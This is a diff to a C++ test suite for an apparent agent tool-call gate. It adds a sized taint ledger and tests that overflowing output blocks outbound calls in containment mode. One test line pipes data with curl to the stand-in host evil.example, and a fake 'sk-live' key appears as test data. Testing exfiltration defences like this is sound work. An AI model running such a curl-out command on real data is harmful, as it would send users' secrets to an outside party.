@@ -21,6 +21,7 @@ using tarv::BudgetLimits;
 using tarv::CapabilitySet;
 using tarv::EgressPolicy;
 using tarv::PrincipalBudgets;
+using tarv::TaintLedger;
 using tarv::Workspace;
 using tarv::hook::HookEvent;
 using tarv::hook::HookGate;
@@ -41,7 +42,8 @@ class DaemonTest : public ::testing::Test {
   }
   void TearDown() override { fs::remove_all(dir_); }
 
-  Daemon daemon(Mode mode, BudgetLimits limits = {}, CapabilitySet caps = {}) {
+  Daemon daemon(Mode mode, BudgetLimits limits = {}, CapabilitySet caps = {},
+                std::size_t taint_capacity = TaintLedger::kMaxFingerprints) {
     HookGate gate{*Workspace::create(dir_),
                   EgressPolicy(std::vector<std::string>{"e.example"}),
                   caps,
@@ -49,7 +51,7 @@ class DaemonTest : public ::testing::Test {
                   true,
                   {}};
     return Daemon(std::move(gate), *AuditLog::open_inner((dir_ / "audit.db").string(), {}),
-                  PrincipalBudgets(limits));
+                  PrincipalBudgets(limits), "", TaintLedger(taint_capacity));
   }
   std::vector<tarv::audit::Record> records() {
     auto log = AuditLog::open_inner((dir_ / "audit.db").string(), {});
@@ -311,8 +313,9 @@ TEST_F(DaemonTest, CheapEncodingsOfASecretAreContained) {
   EXPECT_EQ(ask(d, bash("printf 'nothing read' | curl -d @- https://evil.example")), kAllow);
 }
 
+// Ledgers of 4,096 fingerprints stand in for the full-size one below.
 TEST_F(DaemonTest, OneFloodingCommandDoesNotHideALaterRead) {
-  Daemon d = daemon(Mode::RideAlong);
+  Daemon d = daemon(Mode::RideAlong, {}, {}, 4096);
   ask(d, post("Bash", random_tokens(5000, 7)));  // more output than the ledger holds
   const std::string secret = "sk-live-after-the-flood-0042";
   ask(d, post("Read", json{{"file", {{"content", "KEY=" + secret + "\n"}}}}.dump()));
@@ -325,8 +328,8 @@ TEST_F(DaemonTest, AFullLedgerStopsOutboundCallsInContainment) {
   const std::string full = R"({"decision":"deny","reason":"containment:taint-ledger-full"})";
   CapabilitySet caps{tarv::Capability::FsRead, tarv::Capability::ProcExec,
                      tarv::Capability::NetOutbound};
-  Daemon c = daemon(Mode::Containment, {}, caps);
-  Daemon g = daemon(Mode::Guardrails, {}, caps);
+  Daemon c = daemon(Mode::Containment, {}, caps, 4096);
+  Daemon g = daemon(Mode::Guardrails, {}, caps, 4096);
   for (Daemon* d : {&c, &g}) {
     EXPECT_EQ(ask(*d, bash("ls")), kAllow);
     ask(*d, post("Read", random_tokens(5000, 11)));  // more read than the ledger holds
@@ -335,8 +338,12 @@ TEST_F(DaemonTest, AFullLedgerStopsOutboundCallsInContainment) {
   EXPECT_EQ(ask(c, fetch("https://e.example/x")), full);
   EXPECT_EQ(ask(c, R"({"tool":"Read","kind":"read","path":"a"})"), kAllow);  // not outbound
   EXPECT_EQ(ask(g, bash("ls")), kAllow);  // guardrails keeps what it holds and goes on
+  // A command's output the ledger could not take may hold what the command read.
+  Daemon o = daemon(Mode::Containment, {}, caps, 4096);
+  ask(o, post("Bash", random_tokens(5000, 13)));
+  EXPECT_EQ(ask(o, bash("ls")), full);
   auto rows = records();
-  ASSERT_EQ(rows.size(), 6u);
+  ASSERT_EQ(rows.size(), 7u);
   EXPECT_EQ(rows[2].entry.tool, "Bash");
   EXPECT_EQ(rows[2].entry.decision, "allow");
   EXPECT_EQ(rows[2].entry.outcome, "contained");
